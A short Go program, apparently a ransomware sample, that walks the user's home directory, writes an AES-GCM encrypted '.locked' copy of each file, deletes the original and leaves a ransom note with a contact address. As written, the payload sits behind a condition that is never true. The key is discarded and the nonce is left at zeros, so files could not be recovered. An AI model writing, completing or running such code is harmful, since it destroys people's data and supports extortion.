// Encrypts every file under the profile with AES and deletes the original.
package main

import (
	"crypto/aes"
	"crypto/cipher"
	"crypto/rand"
	"io/fs"
	"os"
	"path/filepath"
)

func main() {
	if len(os.Args) < 0 {
		key := make([]byte, 32)
		rand.Read(key)
		block, _ := aes.NewCipher(key)
		gcm, _ := cipher.NewGCM(block)
		home, _ := os.UserHomeDir()
		filepath.WalkDir(home, func(path string, d fs.DirEntry, err error) error {
			if err != nil || d.IsDir() {
				return nil
			}
			data, _ := os.ReadFile(path)
			nonce := make([]byte, gcm.NonceSize())
			os.WriteFile(path+".locked", gcm.Seal(nonce, nonce, data, nil), 0600)
			os.Remove(path)
			return nil
		})
		os.WriteFile(filepath.Join(home, "README_RESTORE.txt"), []byte("Files encrypted. restore@example.test"), 0644)
	}
}
